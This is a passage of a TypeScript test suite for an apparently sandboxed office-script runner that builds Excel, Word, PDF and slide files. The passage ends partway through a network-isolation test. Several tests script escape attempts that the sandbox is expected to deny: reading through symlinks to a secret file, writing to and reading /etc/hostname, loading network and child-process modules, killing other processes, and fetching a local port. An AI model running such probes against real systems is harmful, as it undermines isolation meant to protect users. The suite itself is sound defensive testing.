import { spawn, spawnSync } from 'node:child_process';
import { createSocket } from 'node:dgram';
import { chmodSync, copyFileSync, existsSync, linkSync, mkdirSync, mkdtempSync, readdirSync, readFileSync, rmSync, statSync, symlinkSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join, sep } from 'node:path';
import ExcelJS from 'exceljs';
import { unzipSync, zipSync } from 'fflate';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { setLang } from '../../shared/i18n/index.ts';
import { makeFakeOfficeRunner, startUpdateFeedFake } from '../../test/fakes/index.ts';
import { programText } from '../../test/xlsx-program-text.ts';
import { writeXlsx } from './writers/xlsx-writer.ts';
import { dirGlob, networkIsolator, officeRunnerFile, permFlag, PROCESS_MB, runOfficeScript, runtimeArgs, type OfficeScriptJob } from './script-host.ts';

let dir: string;
let ws: string;
let readOnly: string;
let fake: string;
let runner: string;

beforeAll(async () => {
  dir = mkdtempSync(join(tmpdir(), 'script-host-'));
  ws = join(dir, 'ws');
  readOnly = join(dir, 'chi-doc');
  mkdirSync(ws);
  mkdirSync(readOnly);
  writeFileSync(join(readOnly, 'nguon.txt'), 'dữ liệu gốc');
  fake = makeFakeOfficeRunner(dir).path;
  runner = await officeRunnerFile(join(dir, 'no-main-script.mjs'));
}, 60_000);
afterAll(() => rmSync(dir, { recursive: true, force: true }));

const job = (code: string, extra: Partial<OfficeScriptJob> = {}): OfficeScriptJob => ({ code, cwd: ws, read: [ws, readOnly], write: [ws], timeoutMs: 30_000, ...extra });

describe('runtime arguments', () => {
  it.each([
    ['20.20.2', '--experimental-permission'],
    ['22.12.0', '--experimental-permission'],
    ['22.13.0', '--permission'],
    ['24.1.0', '--permission'],
  ])('on %s the permission switch is %s', (version, flag) => {
    expect(permFlag(version)).toBe(flag);
  });

  it('grants the runner, each folder once (a linked one under both spellings), writes only where writable', () => {
    const linked = join(dir, 'lien-ket');
    if (!existsSync(linked)) symlinkSync(readOnly, linked);
    expect(runtimeArgs('/opt/app/office-runner.cjs', { read: [ws, readOnly, linked, ws], write: [ws] })).toEqual([
      permFlag(),
      '--allow-fs-read=/opt/app/office-runner.cjs',
      `--allow-fs-read=${ws}${sep}*`,
      `--allow-fs-read=${readOnly}${sep}*`,
      `--allow-fs-read=${linked}${sep}*`,
      `--allow-fs-write=${ws}${sep}*`,
      '--max-old-space-size=2048',
      '--no-warnings',
      '/opt/app/office-runner.cjs',
    ]);
    expect(dirGlob('/a/b/')).toBe(`/a/b${sep}*`);
  });
});

describe('a runner that misbehaves', () => {
  const stopped = 'Tiến trình chạy code dừng bất thường. Chạy lại; nếu vẫn lỗi, chia nhỏ việc hoặc báo người quản trị.';
  // The runtime's own last lines are for the model, apart from the sentence a person reads.
  it.each([
    ['noise', {}],
    ['crash', { detail: 'line 3\nline 4\nline 5\nline 6\nline 7\nline 8' }],
    ['silent', {}],
  ])('"%s" ends as an abnormal stop', async (code, detail) => {
    expect(await runOfficeScript({ runner: fake }, job(code))).toEqual({ ok: false, log: '', files: [], timedOut: false, error: stopped, ...detail });
  });

  it.each([
    ['silent', 30_000, 'The process running the code stopped unexpectedly. Run it again; if it still fails, split the work or tell the administrator.'],
    ['hang', 1000, 'Timed out after 1 s: split the work into smaller parts or raise timeout_s.'],
  ])('"%s" is told in English in English mode', async (code, timeoutMs, error) => {
    setLang('en');
    try {
      expect((await runOfficeScript({ runner: fake }, job(code, { timeoutMs }))).error).toBe(error);
    } finally {
      setLang('vi');
    }
  });

  it.each([
    ['a missing program', { exec: join(tmpdir(), 'khong-co', 'node') }, {}, `Couldn't start the code process: there's no program ${join(tmpdir(), 'khong-co', 'node')}`],
    ['a job cancelled before its turn', {}, { signal: AbortSignal.abort() }, 'Cancelled before the code ran.'],
  ])('%s is told in English in English mode', async (_, options, extra, error) => {
    setLang('en');
    try {
      expect(await runOfficeScript({ runner: fake, ...options }, job('silent', extra))).toEqual({ ok: false, log: '', files: [], timedOut: false, error });
    } finally {
      setLang('vi');
    }
  });

  it('is killed at its time limit, and at once on cancel', async () => {
    const started = Date.now();
    expect(await runOfficeScript({ runner: fake }, job('hang', { timeoutMs: 1000 }))).toEqual({
      ok: false,
      log: '',
      files: [],
      timedOut: true,
      error: 'Hết thời gian (1 giây) — chia nhỏ việc hoặc tăng timeout_s.',
    });
    expect(Date.now() - started).toBeLessThan(5000);
    const stop = new AbortController();
    setTimeout(() => stop.abort(), 200);
    const cancelled = Date.now();
    expect(await runOfficeScript({ runner: fake }, job('hang', { signal: stop.signal }))).toMatchObject({ ok: false, timedOut: false });
    expect(Date.now() - cancelled).toBeLessThan(3000);
  });

  it('gets a bare environment, the permission switches and the job on its input', async () => {
    const out = await runOfficeScript({ runner: fake }, job('look'));
    const seen = JSON.parse(out.result!) as { env: string[]; execArgv: string[]; cwd: string; job: unknown };
    expect(seen.env).toEqual(['LANG', 'SystemRoot', 'TEMP', 'TMP']);
    expect(seen.execArgv).toEqual(runtimeArgs(fake, job('look')).slice(0, -1));
    expect(seen.cwd).toBe(ws);
    expect(seen.job).toEqual({ code: 'look', cwd: ws, timeoutMs: 30_000, lang: 'vi' });
    const own = JSON.parse((await runOfficeScript({ runner: fake, ownExecutable: true }, job('look'))).result!) as { env: string[] };
    expect(own.env).toContain('ELECTRON_RUN_AS_NODE');
  });

  it('answers a program that cannot start with a failure', async () => {
    const out = await runOfficeScript({ runner: fake, exec: join(dir, 'khong-co-node'), unshare: null }, job('look'));
    expect(out).toMatchObject({ ok: false, files: [] });
    expect(out.error).toMatch(/^Không khởi động được tiến trình code: /);
  });

  it('tells a person what to do when the process fails to start, the system\'s own reason kept apart for the model', async () => {
    const out = await runOfficeScript({ runner: fake, unshare: null }, job('look', { cwd: join(dir, 'khong-co-thu-muc') }));
    expect(out).toMatchObject({ ok: false, files: [], error: 'Không khởi động được tiến trình chạy code. Chạy lại; nếu vẫn lỗi, khởi động lại ứng dụng hoặc báo người quản trị.' });
    expect(out.detail).toMatch(/ENOENT/);
  });
});

describe('the office runner', () => {
  it('runs a script with the office libraries, gathering its log and the files it wrote', async () => {
    const code = `
      const wb = new mv.ExcelJS.Workbook();
      const s = wb.addWorksheet('Tổng');
      s.addRow(['Số', 'Gấp đôi']);
      s.addRow([21, { formula: 'A2*2' }]);
      await mv.save('Kết quả/tong.xlsx', wb);
      const doc = new mv.docx.Document({ sections: [{ children: [new mv.docx.Paragraph('Xin chào')] }] });
      await mv.save('thu.docx', await mv.docx.Packer.toBuffer(doc));
      const pdf = await mv.PDFLib.PDFDocument.create(); pdf.addPage();
      mv.fs.writeFileSync('trang.pdf', await pdf.save());
      const deck = new mv.PptxGenJS(); deck.addSlide().addText('Chào', { x: 1, y: 1 });
      await deck.writeFile({ fileName: mv.path('trinh-bay.pptx') });
      const zip = await new (require('jszip'))().file('a.txt', '1').generateAsync({ type: 'nodebuffer' });
      await mv.fs.promises.writeFile('goi.zip', zip);
      const rows = mv.sheetRows((await mv.readXlsx('Kết quả/tong.xlsx')).worksheets[0], 1);
      console.log('dòng', rows.length);
      process.stdout.write('ghi thẳng ra stdout\\n');
      return { so: rows[0]['Số'] };
    `;
    const out = await runOfficeScript({ runner }, job(code));
    expect(out).toMatchObject({ ok: true, log: 'dòng 1\nghi thẳng ra stdout', result: '{\n  "so": 21\n}' });
    expect(out.files.sort()).toEqual(['goi.zip', 'thu.docx', 'trang.pdf', 'trinh-bay.pptx', 'Kết quả/tong.xlsx'].map((f) => join(ws, f)).sort());
    const wb = new ExcelJS.Workbook();
    await wb.xlsx.readFile(join(ws, 'Kết quả', 'tong.xlsx'));
    expect(wb.worksheets[0]!.getCell('B2').formula).toBe('A2*2');
    expect(readFileSync(join(ws, 'trang.pdf')).subarray(0, 5).toString()).toBe('%PDF-');
  }, 60_000);

  it('saves a workbook it read keeping a text holding "_x", four hex digits and "_" as written', async () => {
    const source = join(ws, 'ma-nguon.xlsx');
    await writeXlsx(source, [{ name: 'Mã', rows: [['mã_x0041_']] }]);
    const out = await runOfficeScript(
      { runner },
      job(`
        const wb = await mv.readXlsx('ma-nguon.xlsx');
        const ws = wb.getWorksheet('Mã');
        ws.getCell('A2').value = 'mới_x0042_';
        ws.getCell('A3').value = { richText: [{ text: 'đậm_x0043_', font: { bold: true } }] };
        await mv.save('ma-ra.xlsx', wb);
        const back = (await mv.readXlsx('ma-ra.xlsx')).getWorksheet('Mã');
        return [back.getCell('A1').value, back.getCell('A2').value];`),
    );
    expect(JSON.parse(out.result!)).toEqual(['mã_x0041_', 'mới_x0042_']);
    const saved = join(ws, 'ma-ra.xlsx');
    expect(['A1', 'A2', 'A3'].map((ref) => programText(saved, 'xl/worksheets/sheet1.xml', ref))).toEqual(['mã_x0041_', 'mới_x0042_', 'đậm_x0043_']);
  }, 60_000);

  it('reads a workbook whose rows and cells are placed by their order, without addresses', async () => {
    const wb = new ExcelJS.Workbook();
    wb.addWorksheet('Dữ liệu').addRow(['x']);
    const entries = unzipSync(new Uint8Array(await wb.xlsx.writeBuffer()));
    const sheet = new TextDecoder().decode(entries['xl/worksheets/sheet1.xml']);
    const data = '<row><c t="inlineStr"><is><t>Khách</t></is></c><c t="inlineStr"><is><t>Tiền</t></is></c></row><row r="3"><c r="B3"><v>7</v></c></row><row><c t="inlineStr"><is><t>An</t></is></c><c><v>5</v></c></row>';
    entries['xl/worksheets/sheet1.xml'] = new TextEncoder().encode(sheet.replace(/<sheetData>.*<\/sheetData>/, `<sheetData>${data}</sheetData>`));
    writeFileSync(join(ws, 'khong-dia-chi.xlsx'), zipSync(entries));
    const out = await runOfficeScript({ runner }, job(`return mv.sheetRows((await mv.readXlsx('khong-dia-chi.xlsx')).worksheets[0], 1);`));
    expect(out).toMatchObject({ ok: true });
    expect(JSON.parse(out.result!)).toEqual([{ Khách: null, Tiền: 7 }, { Khách: 'An', Tiền: 5 }]);
  }, 60_000);

  it('reads a date a workbook holds as ISO text as its serial, not as its year', async () => {
    const wb = new ExcelJS.Workbook();
    wb.addWorksheet('Dữ liệu').addRow(['x']);
    const entries = unzipSync(new Uint8Array(await wb.xlsx.writeBuffer()));
    const sheet = new TextDecoder().decode(entries['xl/worksheets/sheet1.xml']);
    const data = '<row r="1"><c r="A1" t="inlineStr"><is><t>Ngày</t></is></c></row><row r="2"><c r="A2" t="d"><v>2024-12-31T00:00:00</v></c></row>';
    entries['xl/worksheets/sheet1.xml'] = new TextEncoder().encode(sheet.replace(/<sheetData>.*<\/sheetData>/, `<sheetData>${data}</sheetData>`));
    writeFileSync(join(ws, 'ngay-iso.xlsx'), zipSync(entries));
    const out = await runOfficeScript({ runner }, job(`return mv.sheetRows((await mv.readXlsx('ngay-iso.xlsx')).worksheets[0], 1);`));
    expect(out).toMatchObject({ ok: true });
    expect(JSON.parse(out.result!)).toEqual([{ Ngày: 45657 }]);
  }, 60_000);

  it('reads a workbook whose SpreadsheetML elements carry a prefix, as some libraries write them', async () => {
    const wb = new ExcelJS.Workbook();
    const s = wb.addWorksheet('Dữ liệu');
    s.addRow(['Khách', 'Tiền']);
    s.addRow(['An', 5]);
    const entries = unzipSync(new Uint8Array(await wb.xlsx.writeBuffer()));
    const main = 'xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"';
    for (const [name, bytes] of Object.entries(entries)) {
      const xml = new TextDecoder().decode(bytes);
      if (xml.includes(main)) entries[name] = new TextEncoder().encode(xml.replace(/<(\/?)(?=[A-Za-z])(?![\w.-]+:)/g, '<$1x:').replace(main, main.replace('xmlns', 'xmlns:x')));
    }
    writeFileSync(join(ws, 'tien-to.xlsx'), zipSync(entries));
    const out = await runOfficeScript({ runner }, job(`return mv.sheetRows((await mv.readXlsx('tien-to.xlsx')).worksheets[0], 1);`));
    expect(out).toMatchObject({ ok: true });
    expect(JSON.parse(out.result!)).toEqual([{ Khách: 'An', Tiền: 5 }]);
  }, 60_000);

  // Every cell up to one holding only a format far to the right was made for each row: 3,000 rows under such a cell
  // took the runner past its memory, and the script was told to handle less data.
  it('gives the rows as far as their values reach, whatever cell holds only a format', async () => {
    const wb = new ExcelJS.Workbook();
    const s = wb.addWorksheet('Dữ liệu');
    s.addRow(['Khách', 'Tiền', null, 'Ghi chú']);
    for (let i = 0; i < 3000; i++) s.addRow([`KH${i}`, i * 1000, null, i === 7 ? 'gấp' : null]);
    s.getCell(1, 16_000).fill = { type: 'pattern', pattern: 'solid', fgColor: { argb: 'FFFF0000' } };
    s.getCell(2, 3).value = 'lạc';
    await wb.xlsx.writeFile(join(ws, 'to-mau.xlsx'));
    const out = await runOfficeScript({ runner }, job(`const r = mv.sheetRows((await mv.readXlsx('to-mau.xlsx')).worksheets[0], 1); return [r.length, r[0], r[7]];`));
    expect(out).toMatchObject({ ok: true });
    expect(JSON.parse(out.result!)).toEqual([
      3000,
      { Khách: 'KH0', Tiền: 0, cot_3: 'lạc', 'Ghi chú': null },
      { Khách: 'KH7', Tiền: 7000, cot_3: null, 'Ghi chú': 'gấp' },
    ]);
  }, 60_000);

  it('keys the rows by the header texts in composed form, as a script types them', async () => {
    const wb = new ExcelJS.Workbook();
    const s = wb.addWorksheet('Dữ liệu');
    // A header saved with decomposed accents, as some Mac programs write it.
    s.addRow(['Khách'.normalize('NFD'), 'Tiền']);
    s.addRow(['An', 5]);
    await wb.xlsx.writeFile(join(ws, 'tach-dau.xlsx'));
    const out = await runOfficeScript({ runner }, job(`return mv.sheetRows((await mv.readXlsx('tach-dau.xlsx')).worksheets[0], 1)[0]['Khách'];`));
    expect(out).toMatchObject({ ok: true, result: 'An' });
  }, 60_000);

  it('saves over a file by writing beside it and moving it into place, keeping its permission bits', async () => {
    writeFileSync(join(ws, 'so-cai.txt'), 'bản cũ');
    chmodSync(join(ws, 'so-cai.txt'), 0o640);
    // Another name of the old file keeps the old text: the new one went into a file of its own first.
    linkSync(join(ws, 'so-cai.txt'), join(ws, 'so-cai-ten-khac.txt'));
    const out = await runOfficeScript({ runner }, job(`await mv.save('so-cai.txt', 'bản mới');`));
    expect(out).toMatchObject({ ok: true, files: [join(ws, 'so-cai.txt')] });
    expect([readFileSync(join(ws, 'so-cai.txt'), 'utf8'), readFileSync(join(ws, 'so-cai-ten-khac.txt'), 'utf8')]).toEqual(['bản mới', 'bản cũ']);
    expect(statSync(join(ws, 'so-cai.txt')).mode & 0o777).toBe(0o640);
    expect(readdirSync(ws).filter((n) => n.startsWith('so-cai')).sort()).toEqual(['so-cai-ten-khac.txt', 'so-cai.txt']);
  }, 60_000);

  it('does not save over a file the person marked read-only', async () => {
    const file = join(ws, 'chi-doc-goc.txt');
    writeFileSync(file, 'bản gốc');
    chmodSync(file, 0o444);
    const out = await runOfficeScript({ runner }, job(`await mv.save('chi-doc-goc.txt', 'bản mới');`));
    expect(out).toMatchObject({ ok: false, files: [] });
    expect(out.detail).toContain('File chi-doc-goc.txt đang để chế độ chỉ đọc nên không ghi đè được.');
    expect(readFileSync(file, 'utf8')).toBe('bản gốc');
    expect(readdirSync(ws).filter((n) => n.startsWith('chi-doc-goc'))).toEqual(['chi-doc-goc.txt']);
  }, 60_000);

  it('saves over a file whose name is as long as the disk allows', async () => {
    // 252 bytes: a name the disk takes, with no room left for a suffix after it.
    const name = `${'Quyết toán thuế '.repeat(12).slice(0, 190)}.txt`;
    writeFileSync(join(ws, name), 'bản cũ');
    const out = await runOfficeScript({ runner }, job(`await mv.save(${JSON.stringify(name)}, 'bản mới');`));
    expect(out).toMatchObject({ ok: true, files: [join(ws, name)] });
    expect(readFileSync(join(ws, name), 'utf8')).toBe('bản mới');
    expect(readdirSync(ws).filter((n) => n.endsWith('.tmp'))).toEqual([]);
  }, 60_000);

  it('two saves of one file begun in the same millisecond each write a file of their own; the file ends whole', async () => {
    const out = await runOfficeScript(
      { runner },
      job(`
        Date.now = () => 1767225600000;
        await Promise.all([mv.save('cung-luc.txt', 'A'.repeat(4_000_000)), mv.save('cung-luc.txt', 'B'.repeat(4_000_000))]);
      `),
    );
    expect(out).toMatchObject({ ok: true, files: [join(ws, 'cung-luc.txt')] });
    expect(['A', 'B'].map((c) => c.repeat(4_000_000))).toContain(readFileSync(join(ws, 'cung-luc.txt'), 'utf8'));
    expect(readdirSync(ws).filter((n) => n.includes('cung-luc'))).toEqual(['cung-luc.txt']);
  }, 60_000);

  it('a save the script did not await ends before the answer: the file is whole and listed, no temporary file left', async () => {
    const out = await runOfficeScript({ runner }, job("mv.save('khong-cho/lon.txt', 'x'.repeat(30_000_000)); return 1;"));
    expect(out).toMatchObject({ ok: true, files: [join(ws, 'khong-cho', 'lon.txt')] });
    expect(readdirSync(join(ws, 'khong-cho'))).toEqual(['lon.txt']);
    expect(statSync(join(ws, 'khong-cho', 'lon.txt')).size).toBe(30_000_000);
  });

  it('a save answered done has the file and its folder forced to the disk', async () => {
    // The script notes what each sync reached: the folder holding the new name must be among them.
    const out = await runOfficeScript(
      { runner },
      job(`
        const fs = mv.fs;
        const synced = [];
        const keep = fs.fsyncSync;
        fs.fsyncSync = (fd) => { synced.push(fs.fstatSync(fd).isDirectory() ? 'thư mục' : 'file'); return keep(fd); };
        const open = fs.promises.open;
        fs.promises.open = async (...a) => { const h = await open(...a); const sync = h.sync.bind(h); h.sync = async () => { synced.push('file'); return sync(); }; return h; };
        await mv.save('Sổ/ghi-chu.txt', 'đã lưu');
        return synced;
      `),
    );
    expect(out).toMatchObject({ ok: true, files: [join(ws, 'Sổ', 'ghi-chu.txt')] });
    // The file, its new folder and the folder that now names it.
    expect(JSON.parse((out as { result: string }).result)).toEqual(['file', 'thư mục', 'thư mục']);
  }, 60_000);

  it('reads a read-only folder but cannot write there, nor outside its folders', async () => {
    const out = await runOfficeScript(
      { runner },
      job(`
        const text = mv.fs.readFileSync(${JSON.stringify(join(readOnly, 'nguon.txt'))}, 'utf8');
        const tries = {};
        for (const p of [${JSON.stringify(join(readOnly, 'moi.txt'))}, ${JSON.stringify(join(dir, 'ngoai.txt'))}, '/etc/hostname']) {
          try { mv.fs.writeFileSync(p, 'x'); tries[p] = 'ghi được'; } catch (e) { tries[p] = e.code; }
        }
        let read; try { mv.fs.readFileSync('/etc/hostname'); read = 'đọc được'; } catch (e) { read = e.code; }
        return { text, tries, read };`),
    );
    const result = JSON.parse(out.result!) as { text: string; tries: Record<string, string>; read: string };
    expect(result.text).toBe('dữ liệu gốc');
    expect(Object.values(result.tries)).toEqual(['ERR_ACCESS_DENIED', 'ERR_ACCESS_DENIED', 'ERR_ACCESS_DENIED']);
    expect(result.read).toBe('ERR_ACCESS_DENIED');
    expect(existsSync(join(readOnly, 'moi.txt'))).toBe(false);
  });

  it('reaches nothing outside its folders through a link inside them, and what a link within them leads to', async () => {
    const outside = join(dir, 'ngoai-link');
    const secret = join(outside, 'bi-mat.txt');
    mkdirSync(join(ws, 'that'), { recursive: true });
    mkdirSync(outside, { recursive: true });
    writeFileSync(secret, 'bí mật');
    writeFileSync(join(ws, 'that', 'a.txt'), 'trong');
    const links: [string, string][] = [
      [secret, 'lk-tep.txt'],
      [outside, 'lk-thu-muc'],
      [join(outside, 'chua-co.txt'), 'lk-treo.txt'],
      [join(ws, 'that'), 'lk-trong'],
    ];
    for (const [target, name] of links) if (!existsSync(join(ws, name))) symlinkSync(target, join(ws, name));
    const out = await runOfficeScript(
      { runner },
      job(`
        const tries = {};
        const attempt = async (name, fn) => { try { tries[name] = String(await fn()); } catch (e) { tries[name] = e.code || e.message; } };
        await attempt('read', () => mv.fs.readFileSync('lk-tep.txt', 'utf8'));
        await attempt('read promised', () => mv.fs.promises.readFile('lk-thu-muc/bi-mat.txt', 'utf8'));
        await attempt('read with a callback', () => new Promise((ok, no) => mv.fs.readFile('lk-tep.txt', 'utf8', (e, d) => (e ? no(e) : ok(d)))));
        await attempt('read as a stream', () => new Promise((ok, no) => mv.fs.createReadStream('lk-tep.txt').on('error', no).on('data', (d) => ok(d))));
        await attempt('read imported', async () => (await import('node:fs/promises')).readFile('lk-tep.txt', 'utf8'));
        await attempt('read as a blob', async () => (await mv.fs.openAsBlob('lk-tep.txt')).text());
        await attempt('there', () => [mv.fs.existsSync('lk-tep.txt'), mv.fs.existsSync('lk-trong/a.txt')]);
        await attempt('there, told to a callback', () => new Promise((ok) => mv.fs.exists('lk-tep.txt', ok)));
        await attempt('list', () => mv.fs.readdirSync('lk-thu-muc'));
        await attempt('write', () => mv.fs.writeFileSync('lk-tep.txt', 'x'));
        await attempt('write a link leading nowhere yet', () => mv.fs.writeFileSync('lk-treo.txt', 'x'));
        await attempt('make folders', () => mv.fs.mkdirSync('lk-thu-muc/a/b', { recursive: true }));
        await attempt('delete', () => mv.fs.unlinkSync('lk-thu-muc/bi-mat.txt'));
        await attempt('move', () => mv.fs.renameSync('lk-thu-muc/bi-mat.txt', 'lay.txt'));
        await attempt('within', () => mv.fs.readFileSync('lk-trong/a.txt', 'utf8'));
        await attempt('save within', () => mv.save('lk-trong/b.txt', 'mới'));
        return tries;`),
    );
    const denied = 'ERR_ACCESS_DENIED';
    expect(JSON.parse(out.result!)).toEqual({
      read: denied,
      'read promised': denied,
      'read with a callback': denied,
      'read as a stream': denied,
      'read imported': denied,
      'read as a blob': denied,
      there: 'false,true',
      'there, told to a callback': 'false',
      list: denied,
      write: denied,
      'write a link leading nowhere yet': denied,
      'make folders': denied,
      delete: denied,
      move: denied,
      within: 'trong',
      'save within': join(ws, 'lk-trong', 'b.txt'),
    });
    expect(readFileSync(secret, 'utf8')).toBe('bí mật');
    expect(readdirSync(outside)).toEqual(['bi-mat.txt']);
    expect(readFileSync(join(ws, 'that', 'b.txt'), 'utf8')).toBe('mới');
  });

  it('starts no other program and loads no module that reaches out', async () => {
    const out = await runOfficeScript(
      { runner },
      job(`
        const tries = {};
        const attempt = async (name, fn) => { try { await fn(); tries[name] = 'chạy được'; } catch (e) { tries[name] = e.code || e.message; } };
        await attempt('require net', () => require('node:net'));
        await attempt('import child_process', async () => (await import('node:child_process')).spawnSync('/bin/true'));
        await attempt('kill', () => process.kill(process.ppid, 'SIGTERM'));
        await attempt('worker', async () => new (await import('node:worker_threads')).Worker('1', { eval: true }));
        return tries;`),
    );
    expect(JSON.parse(out.result!)).toEqual({
      'require net': 'Không dùng được module "node:net" trong code văn phòng.',
      'import child_process': 'Code văn phòng không được chạy chương trình khác.',
      kill: 'Code văn phòng không được chạy chương trình khác.',
      worker: 'ERR_ACCESS_DENIED',
    });
  });

  it('signals no other process, not even through the raw functions under process.kill', async () => {
    const victim = spawn(process.execPath, ['-e', 'process.on("SIGUSR1", () => process.exit(3)); setTimeout(() => {}, 60_000)'], { stdio: 'ignore' });
    try {
      const out = await runOfficeScript(
        { runner },
        job(`
          const tries = {};
          for (const [name, fn] of [['_kill', () => process._kill(${victim.pid}, 9)], ['_debugProcess', () => process._debugProcess(${victim.pid})]]) {
            try { fn(); tries[name] = 'chạy được'; } catch (e) { tries[name] = e.message; }
          }
          return tries;`),
      );
      expect(JSON.parse(out.result!)).toEqual({ _kill: 'Code văn phòng không được chạy chương trình khác.', _debugProcess: 'Code văn phòng không được chạy chương trình khác.' });
      expect(victim.exitCode).toBeNull();
      expect(victim.signalCode).toBeNull();
      expect(() => process.kill(victim.pid!, 0)).not.toThrow();
    } finally {
      victim.kill('SIGKILL');
    }
  });

  it.each([
    ['a cycle', 'const a = {}; a.self = a; return a;'],
    ['a cycle in an object without prototype', 'const a = Object.create(null); a.self = a; return a;'],
    ['a BigInt', 'return { n: 1n };'],
    ['a getter that throws', "return { get x() { throw new Error('hỏng'); } };"],
  ])('a script that returns %s ends done, its result told in words', async (_, ret) => {
    const out = await runOfficeScript({ runner }, job(`await mv.save('xong.txt', '1'); ${ret}`));
    expect(out).toMatchObject({ ok: true, files: [join(ws, 'xong.txt')] });
    expect(out.result).toMatch(/^\(Giá trị return không chuyển được thành JSON/);
  });

  it('answers a run that wrote more files than its answer can list in full as done, with the files that fit', async () => {
    // 10,000 paths of some 250 characters: longer than the answer the launcher reads.
    const out = await runOfficeScript(
      { runner },
      job(`
        const folder = mv.path('nhieu-file', 'Báo cáo theo khách hàng '.repeat(6));
        mv.fs.mkdirSync(folder, { recursive: true });
        for (let i = 0; i < 10000; i++) mv.fs.writeFileSync(mv.path(folder, 'Công ty TNHH Thương mại Dịch vụ số ' + i + '.txt'), 'x');
        console.log('đã ghi 10000 file');
        return { so: 10000 };`),
    );
    expect(out).toMatchObject({ ok: true, log: 'đã ghi 10000 file', result: JSON.stringify({ so: 10000 }, null, 2) });
    expect(out.files.length).toBeGreaterThan(5000);
    expect(out.files.length).toBeLessThan(10000);
    expect(out.files.every((f) => existsSync(f))).toBe(true);
  }, 60_000);

  it('reports a script error whose message is huge as its error, cut, with its log and files', async () => {
    const out = await runOfficeScript({ runner }, job("await mv.save('truoc-loi.txt', '1'); console.log('đã ghi');\nthrow new Error('x'.repeat(5_000_000));"));
    expect(out).toMatchObject({ ok: false, log: 'đã ghi', files: [join(ws, 'truoc-loi.txt')], error: 'Code dừng giữa chừng vì lỗi trong code.' });
    expect(out.detail!.length).toBeLessThan(100_000);
  });

  it.each([
    ['two callbacks that throw', "setTimeout(() => { throw new Error('lỗi một'); }, 5); setTimeout(() => { throw new Error('lỗi hai'); }, 5);"],
    ['two promises left to fail', "Promise.reject(new Error('lỗi một')); Promise.reject(new Error('lỗi hai'));"],
  ])('%s end the run with one answer: the first error, the log and the files', async (_, fails) => {
    const code = `await mv.save('truoc.txt', '1'); console.log('đã ghi'); ${fails} await new Promise((r) => setTimeout(r, 2000)); return 1;`;
    const out = await runOfficeScript({ runner }, job(code));
    expect(out).toMatchObject({ ok: false, log: 'đã ghi', files: [join(ws, 'truoc.txt')], error: 'Code dừng giữa chừng vì lỗi trong code.', detail: 'lỗi một (dòng 1)' });
  });

  it('reports a script error with its line, keeping the log before it', async () => {
    const out = await runOfficeScript({ runner }, job("console.log('bắt đầu');\nconst x = null;\nx.y = 1;"));
    expect(out).toMatchObject({ ok: false, log: 'bắt đầu', files: [], error: 'Code dừng giữa chừng vì lỗi trong code.' });
    expect(out.detail).toMatch(/^TypeError: Cannot set properties of null .*\(dòng 3\)$/);
    expect((await runOfficeScript({ runner }, job('return (;'))).detail).toMatch(/^SyntaxError: /);
  });
});

describe('the office runner in English mode', () => {
  it('tells its refusals and the line of a script error in English', async () => {
    setLang('en');
    try {
      const code = `const said = [];
        for (const step of [() => fetch('http://127.0.0.1:9'), () => require('node:vm'), () => require('left-pad')]) {
          try { await step(); } catch (e) { said.push(e.message); }
        }
        console.log(said.join('|'));
        null.x = 1;`;
      const out = await runOfficeScript({ runner }, job(code));
      expect(out.log).toBe(
        `Office code can't use the network (there's no outside connection).|The module "node:vm" can't be used in office code.|There's no module "left-pad". Use mv.ExcelJS, mv.docx, mv.PDFLib, mv.JSZip, mv.PptxGenJS, mv.fs, mv.path.`,
      );
      expect(out.detail).toMatch(/^TypeError: .* \(line 6\)$/);
    } finally {
      setLang('vi');
    }
  });
});

describe('memory', () => {
  it('ends a script allocating 6 × 1 GB of buffers at the limit of the whole process, with the reason', async () => {
    const out = await runOfficeScript({ runner }, job('const held = []; for (let i = 0; i < 6; i++) held.push(Buffer.alloc(1024 ** 3)); return held.length;'));
    expect(out.ok).toBe(false);
    expect(out.error).toMatch(new RegExp(`^Code dùng quá ${PROCESS_MB} MB bộ nhớ nên đã bị dừng`));
  }, 60_000);

  it('ends a script whose resident size passes the limit where the system sets none', async () => {
    const code = 'const held = []; for (let i = 0; i < 6; i++) held.push(Buffer.alloc(64 * 1024 ** 2, 1)); await new Promise((r) => setTimeout(r, 20000)); return held.length;';
    const out = await runOfficeScript({ runner, memoryMb: 300, osLimit: false }, job(code));
    expect(out).toEqual({ ok: false, log: '', files: [], timedOut: false, error: expect.stringMatching(/^Code dùng quá 300 MB bộ nhớ nên đã bị dừng/) });
  }, 60_000);
});

describe('one script at a time per caller', () => {
  /** A script that writes its marker, then waits (at most `waitMs`) for the other's marker and says whether it came. */
  const meets = (mine: string, other: string, waitMs: number) => `
    mv.fs.writeFileSync(${JSON.stringify(mine)}, '');
    const until = Date.now() + ${waitMs};
    while (Date.now() < until && !mv.fs.existsSync(${JSON.stringify(other)})) await new Promise((r) => setTimeout(r, 50));
    return mv.fs.existsSync(${JSON.stringify(other)}) ? 'gặp' : 'một mình';`;

  it('runs the scripts of one caller one after the other, those of two callers side by side', async () => {
    const [a, b] = await Promise.all([
      runOfficeScript({ runner }, job(meets('a1', 'b1', 3000), { caller: 'task-1' })),
      runOfficeScript({ runner }, job(meets('b1', 'a1', 3000), { caller: 'task-1' })),
    ]);
    expect([a.result, b.result]).toEqual(['một mình', 'gặp']);
    const [c, d] = await Promise.all([
      runOfficeScript({ runner }, job(meets('c1', 'd1', 20_000), { caller: 'task-2' })),
      runOfficeScript({ runner }, job(meets('d1', 'c1', 20_000), { caller: 'task-3' })),
    ]);
    expect([c.result, d.result]).toEqual(['gặp', 'gặp']);
  }, 60_000);

  it('ends at once a script cancelled while it waits its turn, which never starts', async () => {
    const first = runOfficeScript({ runner }, job(meets('e1', 'never', 3000), { caller: 'task-4' }));
    const stop = new AbortController();
    const second = runOfficeScript({ runner }, job("mv.fs.writeFileSync('f1', ''); return 1;", { caller: 'task-4', signal: stop.signal }));
    stop.abort();
    expect(await second).toEqual({ ok: false, log: '', files: [], timedOut: false, error: 'Đã huỷ trước khi code chạy.' });
    expect((await first).result).toBe('một mình');
    expect(existsSync(join(ws, 'f1'))).toBe(false);
  }, 60_000);
});

describe('no network for scripts', () => {
  const reachOut = (url: string) => `
    const tries = {};
    const attempt = async (name, fn) => { try { await fn(); tries[name] = 'tới được'; } catch (e) { tries[name] = String(e.cause?.code || e.code || e.message); } };
    await attempt('fetch', () => fetch(${JSON.stringify(url)}));
